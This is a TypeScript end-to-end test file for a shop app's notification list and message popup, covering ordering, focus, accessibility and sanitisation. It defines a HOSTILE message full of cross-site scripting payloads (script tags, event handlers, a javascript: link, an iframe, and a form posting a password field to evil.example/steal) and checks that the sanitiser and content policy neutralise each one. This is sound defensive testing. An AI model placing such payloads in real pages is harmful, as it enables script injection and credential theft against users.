import type { Page } from 'playwright-core';
import { beforeAll, describe, expect, it } from 'vitest';
import type { Notifica } from '../contract';
import { expectAccessible } from './accessibility';
import { frames, hides, settled, shows, text } from './app-page';
import { NOTIFICATIONS, heading, openNotifications } from './communication-page';
import { useE2E } from './fixture';
import { screenshot } from './harness';
import { shopData } from './shop-data';

const e2e = useE2E();


const archive = (): Promise<Notifica[]> => shopData(e2e.shop.url).notifications();

/**
 * A locator is resolved again at each use, so this works before the popup opens and after it
 * closes. The English run looks for the same Italian name.
 */
const popup = (page: Page) => page.getByRole('dialog', { name: 'Notifiche' });
/**
 * Only rows on display count, so hidden copies in the DOM cannot shift count(), first() or nth().
 */
const rows = (page: Page) => page.locator('.nt-row').filter({ visible: true });

/** What a hostile or careless editor could leave in a message, each bit trying to run or reach out. */
const HOSTILE =
  '<p>Orari <strong>straordinari</strong> e <em>aperture</em></p>' +
  '<script>globalThis.ranHostile = "script"</script>' +
  '<img src="/non-esiste.png" onerror="globalThis.ranHostile = \'onerror\'" alt="">' +
  '<p><a id="js-link" href="javascript:globalThis.ranHostile=\'link\'">javascript</a> ' +
  '<a id="safe-link" href="https://www.sartovia.it/orari" onclick="globalThis.ranHostile=\'onclick\'">orari</a></p>' +
  '<iframe src="https://evil.example/frame" onload="globalThis.ranHostile=\'iframe\'"></iframe>' +
  '<svg><script>globalThis.ranHostile = "svg"</script></svg>' +
  '<style>body { display: none !important }</style>' +
  '<form action="https://evil.example/steal"><input name="password" value="x"></form>';

describe.each(['it', 'en'] as const)('notifications in %s', (lang) => {
  it('lists the archive newest first, opens a message in the popup and closes it back to the list', async () => {
    const expected = await archive();
    // Two messages are the least this test can work with: it opens row 0 first and row 1 later.
    expect(expected.length, 'the demo shop has messages').toBeGreaterThan(1);
    const page = await e2e.phone();
    await openNotifications(page, `${e2e.shop.url}/`, lang);
    // The count is polled because the rows arrive after the screen opens. Once it matches, the
    // titles below can be read in a single pass.
    await expect.poll(() => rows(page).count()).toBe(expected.length);
    expect((await rows(page).locator('.nt-titolo').allInnerTexts()).map((t) => t.trim())).toEqual(expected.map((n) => n.titolo));
    await settled(page);
    await expectAccessible(page, `notifications (${lang})`);
    await screenshot(page, `notifications-${lang}`);

    const [first] = expected;
    await rows(page).first().click();
    const dialog = popup(page);
    await dialog.waitFor({ state: 'visible' });
    // Waiting for the title, not only for the dialog, ties the checks below to this very message.
    await heading(dialog, first.titolo).waitFor({ state: 'visible' });
    await shows(dialog, first.data_creazione ?? '');
    // A strong element shows that the message's markup became real elements and was not printed as
    // escaped text.
    expect(await dialog.locator('.mn-testo strong').count()).toBeGreaterThan(0);
    // The focus is inside the popup.
    expect(await dialog.evaluate((d) => d.ownerDocument.activeElement !== null && d.contains(d.ownerDocument.activeElement))).toBe(true);
    await settled(page);
    await expectAccessible(page, `notification popup (${lang})`);
    await screenshot(page, `notification-popup-${lang}`);

    await dialog.getByRole('button', { name: NOTIFICATIONS[lang].close, exact: true }).click();
    await dialog.waitFor({ state: 'hidden' });
    await heading(page, NOTIFICATIONS[lang].title).waitFor({ state: 'visible' });
    expect(await rows(page).count()).toBe(expected.length);
    // The focus is back on the row that opened it.
    expect(await rows(page).first().evaluate((row) => row.ownerDocument.activeElement === row)).toBe(true);

    // Escape closes it as well.
    await rows(page).nth(1).click();
    // The second title proves the popup was filled anew. It also makes sure the popup is open
    // before Escape is pressed.
    await heading(popup(page), expected[1].titolo).waitFor({ state: 'visible' });
    await page.keyboard.press('Escape');
    await popup(page).waitFor({ state: 'hidden' });
  });
});

describe('a hostile message in the archive', () => {
  beforeAll(async () => {
    await e2e.shop.command('message', 'add', '--title', 'Messaggio ostile', '--summary', 'Prova', '--text', HOSTILE);
  });

  it('shows its formatting and runs nothing: no script, event attribute, javascript: link, frame, style sheet or form', async () => {
    const page = await e2e.phone();
    const dialogs: string[] = [];
    const outside: string[] = [];
    // With a listener attached, Playwright leaves the dialog to it, and the page would hang until
    // the dialog is answered. The message is recorded first, then the dialog is dismissed.
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    // Attached before the app is opened, so no request is missed. The frame and the form in
    // HOSTILE both point at this host.
    page.on('request', (r) => {
      if (new URL(r.url()).hostname === 'evil.example') outside.push(r.url());
    });
    // What the app's content policy refuses (the sanitiser's own inert parsing is reported here too).
    await page.addInitScript(`document.addEventListener('securitypolicyviolation', (e) => (globalThis.refused ??= []).push(e.violatedDirective));`);
    // The page creates the list at its first violation, so a missing list means none so far.
    const refused = () => page.evaluate(() => (globalThis as unknown as { refused?: string[] }).refused ?? []);
    await openNotifications(page, `${e2e.shop.url}/`, 'it');
    const title = await page.title();

    // A message of the shop's own archive goes through the same checks as the inserted one.
    for (const name of ['Messaggio ostile', 'Aperture domenicali']) {
      await text(page, name).click();
      const dialog = popup(page);
      await heading(dialog, name).waitFor({ state: 'visible' });
      const body = dialog.locator('.mn-testo');
      // The checks below do not wait by themselves, and an empty body would pass them all with
      // zero findings.
      await body.locator('p').first().waitFor({ state: 'visible' });
      const links = body.locator('a');
      for (let i = 0; i < (await links.count()); i++) {
        const href = await links.nth(i).getAttribute('href');
        // A link left without an address is clicked to see that no handler remains on it. Links
        // that kept their address are not followed here; the next test does that.
        if (href === null) await links.nth(i).click();
      }
      await frames(page);
      const found = await body.evaluate((el) => ({
        forbidden: el.querySelectorAll('script, iframe, style, form, input, object, embed').length,
        handlers: [...el.querySelectorAll('*')].flatMap((n) => n.getAttributeNames()).filter((a) => a.startsWith('on')),
        hrefs: [...el.querySelectorAll('a')].map((a) => a.getAttribute('href')),
      }));
      // Left as it is, HOSTILE would count 6 here: two scripts (one inside the svg), an iframe, a
      // style, a form and an input.
      expect(found.forbidden, `nothing that runs or loads in "${name}"`).toBe(0);
      expect(found.handlers).toEqual([]);
      // A link may have lost its address altogether, but one that kept it must use https. A
      // javascript: address would be listed here and fail.
      expect(found.hrefs.filter((h) => h !== null && !h.startsWith('https:'))).toEqual([]);
      await dialog.getByRole('button', { name: 'Chiudi', exact: true }).click();
      await dialog.waitFor({ state: 'hidden' });
    }
    await screenshot(page, 'notifications-hostile');

    // Each snippet writes its own word into ranHostile, so a failure names the route that ran,
    // such as "onerror" or "iframe".
    const ran = await page.evaluate(() => {
      const g = globalThis as unknown as { ranHostile?: string; sartoviaScriptEseguito?: boolean };
      return [g.ranHostile, g.sartoviaScriptEseguito];
    });
    expect(ran).toEqual([undefined, undefined]);
    expect([dialogs, outside, await page.title()]).toEqual([[], [], title]);
    // The message's style sheet did not hide the app.
    await heading(page, 'Notifiche').waitFor({ state: 'visible' });

    // The same kind of markup put in unsanitised is caught here: the checks above can see it (the
    // content policy refuses its handler, a second line behind the sanitiser).
    const before = (await refused()).length;
    // Scripts set through innerHTML do not run, so this control uses an image with an error
    // handler instead.
    await page.evaluate(() => {
      const el = (globalThis as unknown as { document: { createElement(t: string): { innerHTML: string }; body: { append(n: unknown): void } } }).document;
      const div = el.createElement('div');
      div.innerHTML = '<img src="/non-esiste.png" onerror="globalThis.ranHostile = \'control\'">';
      el.body.append(div);
    });
    // Violations are reported asynchronously, hence the poll. The comparison is with the count
    // taken just before, because earlier reports may already be in the list.
    await expect.poll(async () => (await refused()).length).toBeGreaterThan(before);
    expect(await page.evaluate(() => (globalThis as unknown as { ranHostile?: string }).ranHostile)).toBeUndefined();
  });

  it('a safe link in a message opens outside the app, which stays where it was', async () => {
    const page = await e2e.phone();
    await openNotifications(page, `${e2e.shop.url}/`, 'it');
    await text(page, 'Messaggio ostile').click();
    // The wait starts before the click and is awaited after it, otherwise the new page could open
    // unnoticed.
    const opened = page.context().waitForEvent('page');
    // Finding the link this way relies on its id being kept in the displayed message.
    await popup(page).locator('#safe-link').click();
    expect((await opened).url()).toBe('https://www.sartovia.it/orari');
    // The same link carried an onclick in HOSTILE, so this click would have set the marker had the
    // attribute survived.
    expect(await page.evaluate(() => (globalThis as unknown as { ranHostile?: string }).ranHostile)).toBeUndefined();
    await heading(popup(page), 'Messaggio ostile').waitFor({ state: 'visible' });
    await hides(page, 'outside page');
  });
});
